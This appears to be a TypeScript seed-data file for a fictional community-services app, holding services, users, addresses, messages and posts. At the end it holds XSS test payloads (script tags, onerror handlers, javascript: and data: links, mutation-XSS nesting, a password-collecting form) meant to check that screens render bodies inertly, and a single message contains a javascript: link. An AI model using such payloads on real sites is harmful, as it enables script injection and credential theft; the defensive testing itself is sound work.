// Fixed texts of the seed data. Community names are fictional.

export const firstRow = [
  { dcId: 30311, name: '居家养老', notice: '请提前一天预约，服务人员上门前会电话确认。' },
  { dcId: 30312, name: '家政保洁', notice: '保洁工具由服务人员自带，如需特殊清洁剂请在备注中说明。' },
  { dcId: 30313, name: '维修安装', notice: '配件费用按实际使用另行结算，维修后保修三个月。' },
  { dcId: 30326, name: '助餐配送', notice: '' },
  { dcId: 30487, name: '陪诊陪护', notice: '陪诊人员不代替家属签署医疗文书。' },
]

/**
 * A fixed id, not one made by seedUuid; the home area writes it as parent_id of the second group,
 * while first-row categories get an empty parent.
 */
export const secondGroupParent = '5b9873dc-5a2a-11ef-b1b3-0242ac110006'

/**
 * The iconban value comes as a number, as a string or not at all, and is stored that way, so a
 * reader has to cope with all three. An entry without a notice is stored with an empty one. Only
 * 30503 and 30504 have services in the list below.
 */
export const secondGroup = [
  { dcId: 30501, name: '社区圈子', config: { pType: 'news' } },
  { dcId: 30502, name: '智慧停车', config: { iconban: 1 } },
  { dcId: 30503, name: '上门理发', config: {}, notice: '理发师自带工具，服务时长约四十分钟。' },
  { dcId: 30504, name: '洗衣护理', config: { iconban: '0' }, notice: '上门取送，三天内送回。' },
]

/**
 * Posts refer to these by dcId itself, unlike services, which point to their category by uuid. A
 * post's category must therefore be one of these numbers.
 */
export const circleCategories = [
  { dcId: 40101, name: '社区新闻' },
  { dcId: 40102, name: '邻里活动' },
  { dcId: 40103, name: '便民资讯' },
  { dcId: 40104, name: '志愿服务' },
]

/**
 * The position gives each entry its id and uuid, so the first is 50001 with label call-0;
 * inserting one in the middle renumbers those after it. The full-width colon is part of the stored
 * name.
 */
export const callNumbers = [
  { name: '物业服务中心：', number: '057188001001' },
  { name: '社区居委会：', number: '057188001002' },
  { name: '养老服务热线：', number: '4008001003' },
  { name: '维修报修专线：', number: '4008001004' },
]

/**
 * Each title yields one banner and one generated picture, portrait 750 × 1334 for launch and wide
 * 690 × 300 for home. The position selects the picture variant and the sort value.
 */
export const bannerTitles = {
  launch: ['清晨的Kelvale幸福里', '夜色中的Kelvale港', '春日花园'],
  home: ['社区服务季', '邻里互助月', '健康生活节'],
}

/**
 * These strings are stored as they stand, so the leading T of TCOMPONENT_TEXTAREA must stay; the
 * sample answers in orders.ts use the same spelling. The seed test lists all six and fails when
 * the seeded set differs.
 */
type Control = 'COMPONENT_BUTTON' | 'COMPONENT_INPUT' | 'TCOMPONENT_TEXTAREA' | 'COMPONENT_CONTACT_VEGETABLES' | 'COMPONENT_TIME_FULL' | 'COMPONENT_CONTACT_INPUT'
/**
 * Becomes one spec row plus one row per option, with list positions as sort values.
 */
export interface SpecSeed {
  name: string
  /**
   * Copied into each option's config, so a spec with an empty options list would leave no record
   * of its type.
   */
  type: Control
  /**
   * Text and price. For chips the price comes on top of the service price, with 0 for the basic
   * choice; for counted items it is the price of one unit.
   */
  options: [string, number][]
}
/**
 * The fields common to base and extra services. Rank, sales, age and pictures are left out because
 * the catalogue area derives them from the position.
 */
export interface ServiceSeed {
  name: string
  /**
   * A dcId of firstRow or secondGroup. It is hashed into the category uuid, so a wrong number
   * raises no error on insert and only leaves the service without a category.
   */
  category: number
  /**
   * Kept as text and stored unchanged. The entries mix forms such as 128.00, 200 and 39.9, so a
   * screen that wants two decimals has to format them itself.
   */
  price: string
  note: string
  /**
   * HTML, unlike the note, which is plain text.
   */
  desc: string
  specs: SpecSeed[]
}

/**
 * catalogueTexts.ts has its own copies of these six helpers, so a changed type string or prompt
 * has to be changed there as well.
 */
const chips = (name: string, ...options: [string, number][]): SpecSeed => ({ name, type: 'COMPONENT_BUTTON', options })
/**
 * The one option holds the prompt and costs nothing; it exists so that the type gets stored.
 */
const input = (name: string): SpecSeed => ({ name, type: 'COMPONENT_INPUT', options: [['请填写', 0]] })
const textarea = (name: string): SpecSeed => ({ name, type: 'TCOMPONENT_TEXTAREA', options: [['请描述', 0]] })
/**
 * Takes several priced options like chips, but each can be ordered in a quantity: two windows at
 * 15 and one fridge at 40 make 70.
 */
const counts = (name: string, ...options: [string, number][]): SpecSeed => ({ name, type: 'COMPONENT_CONTACT_VEGETABLES', options })
const time = (name: string): SpecSeed => ({ name, type: 'COMPONENT_TIME_FULL', options: [['下单时间', 0]] })
const contact = (name: string): SpecSeed => ({ name, type: 'COMPONENT_CONTACT_INPUT', options: [['联系人', 0]] })

/**
 * The position is the identity of a service here. Entry 2 gets the uuid of service-2, rank 22,
 * sales 24 and an age of two days, and its first picture is service-2-0. The order seeds refer to
 * entries by these numbers, so reordering or inserting would attach orders and pictures to other
 * services. Appending at the end leaves those references intact but shifts the labels of the extra
 * services that follow.
 */
export const services: ServiceSeed[] = [
  {
    name: '助浴服务', category: 30311, price: '128.00', note: '专业护理员上门协助洗浴，含更衣与皮肤检查。',
    desc: '<p>针对行动不便的老人，护理员携带防滑垫、洗浴椅上门服务。</p><p>全程约<strong>60分钟</strong>，结束后整理浴室。</p>',
    specs: [chips('服务时长', ['60分钟', 0], ['90分钟', 48]), time('下单时间'), textarea('身体状况说明')],
  },
  {
    name: '日间照料', category: 30311, price: '200', note: '白天陪伴照料，含午餐和午休看护。',
    desc: '<p>护理员陪伴老人进行简单锻炼、读报聊天，并照看午餐与服药。</p>',
    specs: [chips('照料时段', ['上午半天', 0], ['全天', 120]), contact('联系人'), input('老人称呼')],
  },
  {
    name: '日常保洁', category: 30312, price: '39.9', note: '客厅、卧室、厨房、卫生间基础清洁。',
    desc: '<p>按面积计时，适合每周一次的日常打扫。</p><ul><li>地面清洁</li><li>台面除尘</li><li>垃圾清运</li></ul>',
    specs: [chips('房屋面积', ['60㎡以下', 0], ['60-90㎡', 30], ['90㎡以上', 60]), counts('加购项目', ['擦窗（扇）', 15], ['冰箱清洁', 40])],
  },
  {
    name: '深度保洁', category: 30312, price: '299', note: '开荒级清洁，含厨房油污与卫生间除垢。',
    desc: '<p>两名保洁员上门，约4小时完成。</p>',
    specs: [chips('户型', ['一室一厅', 0], ['两室一厅', 100], ['三室两厅', 200]), textarea('重点清洁区域')],
  },
  {
    name: '水电维修', category: 30313, price: '50', note: '水管漏水、开关插座、灯具等常见问题。',
    desc: '<p>师傅持证上岗，上门检测免费，维修按项目收费。</p>',
    specs: [chips('故障类型', ['水路', 0], ['电路', 0], ['灯具', 20]), input('故障描述'), time('下单时间')],
  },
  {
    name: '家电清洗', category: 30313, price: '88', note: '空调、油烟机、洗衣机拆洗消毒。',
    desc: '<p>高温蒸汽除菌，清洗后试机验收。</p>',
    specs: [counts('清洗数量', ['空调（台）', 88], ['油烟机（台）', 128], ['洗衣机（台）', 98])],
  },
  {
    name: '老人助餐', category: 30326, price: '15', note: '社区食堂营养套餐，少油少盐。',
    desc: '<p>每日两荤两素一汤，可选软食。</p>',
    specs: [chips('餐别', ['午餐', 0], ['晚餐', 0]), counts('份数', ['标准餐', 15], ['软食餐', 18]), textarea('忌口说明')],
  },
  {
    name: '生鲜代购', category: 30326, price: '10', note: '按清单代购蔬菜水果，当日送达。',
    desc: '<p>代购费10元起，商品按小票实价结算。</p>',
    specs: [textarea('购物清单'), contact('收货人')],
  },
  {
    name: '门诊陪诊', category: 30487, price: '168', note: '陪同挂号、就诊、取药，全程协助。',
    desc: '<p>陪诊员熟悉本地各大医院流程，可提前代约号源。</p>',
    specs: [chips('陪诊时长', ['半天', 0], ['全天', 150]), input('就诊医院'), time('下单时间')],
  },
  {
    name: '住院陪护', category: 30487, price: '280', note: '24小时住院陪护，含生活照料。',
    desc: '<p>护工持健康证上岗，按天计费。</p>',
    specs: [chips('陪护天数', ['1天', 0], ['3天', 520], ['7天', 1580]), textarea('病情与护理要求')],
  },
  {
    name: '上门理发', category: 30503, price: '30', note: '剪发、修面，适合老人和行动不便者。',
    desc: '<p>理发师自带工具，服务后清扫碎发。</p>',
    specs: [chips('项目', ['剪发', 0], ['剪发+修面', 15])],
  },
  {
    name: '衣物洗护', category: 30504, price: '12', note: '按件计价，上门取送。',
    desc: '<p>衬衫、外套、羽绒服分类洗护。</p>',
    specs: [counts('衣物件数', ['衬衫', 12], ['外套', 25], ['羽绒服', 45]), input('取件时间备注')],
  },
]

/**
 * Other areas look up resident, staff and editor in userIds by these keys. The staff entry's
 * business must equal the business_id that the orders area links to the seeded enterprise, and the
 * resident's mobile number is repeated in the seed test and the sample answers.
 */
export const users = {
  resident: { mobile: '13800000001', nickname: 'Kelvale小林', name: '林晓', community: '3001' },
  staff: { mobile: '13800000002', nickname: '周师傅', name: '周建国', community: '3001', business: 'B2001' },
  family: { mobile: '13800000003', nickname: '小雨', name: '林小雨', community: '3001' },
  editor: { mobile: '13800000009', nickname: '社区小编', name: '王芳', community: '3001' },
  family2: { mobile: '13800000004', nickname: '林爷爷', name: '林建华', community: '3001' },
}

/**
 * The default flag is 1 or 0 because it goes straight into the is_default column; the seed test
 * expects exactly one of each. Entry 0 is also copied into every order that insertOrder writes, so
 * it must exist. erLonLat is longitude first.
 */
export const addresses = [
  { erRecipient: '林晓', erPhone: '13800000001', erAddress: 'Kelvale幸福里3号楼', erHouseCode: '2单元502', erAddressDetail: '浙江省Kelvale市湖滨区幸福里路88号', erLonLat: '120.163512,30.258713', default: 1 },
  { erRecipient: '林建华', erPhone: '13800000011', erAddress: 'Kelvale港社区服务中心', erHouseCode: '1楼大厅', erAddressDetail: '浙江省Kelvale市湖滨区港湾路16号', erLonLat: '120.159846,30.262101', default: 0 },
]

// Markup in a message is text: the messages screen shows it as it stands.
export const messages = [
  { title: '订单已接单', content: '您预约的日常保洁已由服务者接单，请保持电话畅通。' },
  { title: '圈子审核通过', content: '您发布的帖子《楼下花园的月季开了》已通过审核。' },
  { title: '系统通知', content: '社区服务中心本周六上午九点开展免费义诊，欢迎参加。' },
  { title: '格式提示', content: '帖子里可以用<b>加粗</b>和<a href="javascript:alert(1)">链接</a>，消息里照原样显示。' },
]

/**
 * The circle area turns this into one HTML body: paragraphs first, then pictures, then the link.
 */
export interface PostSeed {
  category: number
  title: string
  /**
   * Each string is wrapped in a p element without escaping, so a < or & in it would act as markup.
   */
  paragraphs: string[]
  /**
   * Link text first, then its address.
   */
  link?: [string, string]
  /**
   * Pictures come from a pool of three, starting at the post's position and wrapping round: post 1
   * with two pictures shows numbers 1 and 2. More than three would repeat one.
   */
  pictures: number
}

/**
 * Newest first: entry i is dated 9i + 2 hours before the base, so the first is 2 hours back and
 * the last, entry 25, is 227. Authors rotate through editor, resident and staff by position, so
 * inserting an entry changes the author and the date of those after it. All are stored with status
 * 1.
 */
export const posts: PostSeed[] = [
  { category: 40101, title: '幸福里社区完成电梯加装', paragraphs: ['经过三个月施工，3号楼至6号楼的四部电梯已全部通过验收。', '高楼层的老人们终于不用再爬楼梯了。'], pictures: 1 },
  { category: 40101, title: '社区食堂推出夏季新菜单', paragraphs: ['本周起社区食堂增加绿豆汤、凉拌黄瓜等消暑菜品。', '六十岁以上居民凭卡享受八折优惠。'], pictures: 2 },
  { category: 40101, title: '垃圾分类积分兑换启动', paragraphs: ['正确投放可累计积分，积分可在服务中心兑换日用品。'], link: ['查看兑换规则', 'https://example.com/kelvale/points'], pictures: 1 },
  { category: 40101, title: '港湾路段夜间施工通知', paragraphs: ['因雨污管网改造，港湾路北段本月十日至二十日夜间施工。', '请居民出行注意安全，车辆绕行。'], pictures: 0 },
  { category: 40101, title: '社区卫生服务站延长开放时间', paragraphs: ['即日起卫生服务站周一至周五开放至晚上八点。'], pictures: 1 },
  { category: 40101, title: '幸福里小区新增充电桩', paragraphs: ['地下车库B区新增二十个电动汽车充电桩，扫码即可使用。'], pictures: 1 },
  { category: 40101, title: '老旧小区改造意见征集', paragraphs: ['欢迎居民对外墙、绿化和停车位改造提出建议。'], link: ['填写征集问卷', 'https://example.com/kelvale/survey'], pictures: 1 },
  { category: 40102, title: '周末亲子手工课报名', paragraphs: ['本周六下午两点，社区活动室开展纸艺手工课。', '名额二十组，报名请联系居委会。'], pictures: 2 },
  { category: 40102, title: '楼下花园的月季开了', paragraphs: ['今天早上散步，发现花园里的月季全开了，红的粉的特别好看。', '欢迎大家带孩子来拍照。'], pictures: 1 },
  { category: 40102, title: '广场舞队招募新成员', paragraphs: ['每晚七点半在中心广场，零基础也可以跟着学。'], pictures: 1 },
  { category: 40102, title: '端午包粽子邻里会', paragraphs: ['居委会准备了糯米和粽叶，邀请大家一起包粽子。', '包好的粽子将送给社区独居老人。'], pictures: 2 },
  { category: 40102, title: '社区篮球友谊赛结果', paragraphs: ['幸福里队以62比58战胜港湾队，感谢各位邻居到场加油。'], pictures: 1 },
  { category: 40102, title: '读书角换书活动', paragraphs: ['带一本旧书，换一本新书，每月第一个周日上午举行。'], pictures: 1 },
  { category: 40102, title: '夏夜露天电影放映', paragraphs: ['本周五晚八点在中心广场放映经典老电影，请自带小板凳。'], pictures: 1 },
  { category: 40103, title: '水费缴纳方式调整', paragraphs: ['自下月起水费可在手机上直接缴纳，服务中心窗口同时保留。'], link: ['了解缴费方式', 'https://example.com/kelvale/water'], pictures: 1 },
  { category: 40103, title: '社区快递柜位置变更', paragraphs: ['原东门快递柜迁至北门保安亭旁，取件码不变。'], pictures: 1 },
  { category: 40103, title: '夏季用电安全提示', paragraphs: ['空调使用高峰期请勿私拉电线，楼道内禁止给电动车充电。'], pictures: 1 },
  { category: 40103, title: '家门口的便民理发点', paragraphs: ['服务中心一楼每周二、周四有理发师坐诊，老人免费。'], pictures: 1 },
  { category: 40103, title: '公交12路站点调整', paragraphs: ['12路公交幸福里站向南移动约五十米，请乘客留意。'], pictures: 1 },
  { category: 40103, title: '流感疫苗接种预约开始', paragraphs: ['六十岁以上老人可免费接种，请携带身份证到卫生服务站预约。'], link: ['预约须知', 'https://example.com/kelvale/vaccine'], pictures: 1 },
  { category: 40104, title: '招募助老志愿者', paragraphs: ['每周陪独居老人聊天一次，帮忙采购日用品。', '有意者请到居委会登记。'], pictures: 1 },
  { category: 40104, title: '河道清洁志愿活动回顾', paragraphs: ['上周日三十多名志愿者清理了港湾河两岸的垃圾。'], pictures: 2 },
  { category: 40104, title: '爱心义剪进社区', paragraphs: ['来自职业学校的学生为八十多位居民免费理发。'], pictures: 1 },
  { category: 40104, title: '暑期儿童托管志愿者', paragraphs: ['社区将开设暑期托管班，招募大学生志愿者辅导作业。'], pictures: 1 },
  { category: 40104, title: '旧衣捐赠箱开放', paragraphs: ['南门新设旧衣捐赠箱，衣物清洗后请打包投放。'], pictures: 1 },
  { category: 40104, title: '志愿服务时长可兑换礼品', paragraphs: ['累计服务满二十小时可兑换米面油等生活用品。'], pictures: 1 },
]

/** The resident's posts that the public list does not show: 0 under review, −1 refused. */
export const residentPendingPosts: (PostSeed & { status: number })[] = [
  { category: 40102, title: '小区停车位改造建议', paragraphs: ['建议把北门空地改成临时停车位，晚上车实在太多了。'], pictures: 1, status: 0 },
  { category: 40103, title: '二手自行车转让', paragraphs: ['九成新儿童自行车一辆，有意者私聊。'], pictures: 0, status: -1 },
]

// Hostile bodies: every screen that shows a body must show these without running anything. The scripts
// would set window.__circleXss, which the end-to-end scenarios watch. {picture} stands for a seeded picture's
// file address, so that the lists show a thumbnail rather than a broken one.
export const hostilePosts: { category: number; title: string; body: string }[] = [
  {
    category: 40103,
    title: '安全检查：含脚本的帖子',
    body:
      '<p>这篇帖子里藏着脚本，阅读时什么也不应发生。</p><script>window.__circleXss=1</script>' +
      '<p><img src="{picture}" onload="window.__circleXss=1" alt="图像" height="auto" width="100%"></p>' +
      '<p><img src="x" onerror="window.__circleXss=1" alt="图像"></p>' +
      '<p><svg><script>window.__circleXss=1</script><a xlink:href="javascript:window.__circleXss=1"><text>svg</text></a></svg></p>' +
      '<math><mtext><table><mglyph><style><img src=x onerror=window.__circleXss=1>' +
      '<noscript><p title="</noscript><img src=x onerror=window.__circleXss=1>">',
  },
  {
    category: 40103,
    title: '安全检查：可疑链接与表单',
    body:
      '<p><a href="javascript:window.__circleXss=1">点我领取红包</a></p>' +
      '<p><a href="data:text/html,<script>window.__circleXss=1</script>">查看详情</a></p>' +
      '<form action="https://example.com/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>' +
      '<iframe src="javascript:window.__circleXss=1"></iframe><p onclick="window.__circleXss=1">正文到此结束。</p>',
  },
]
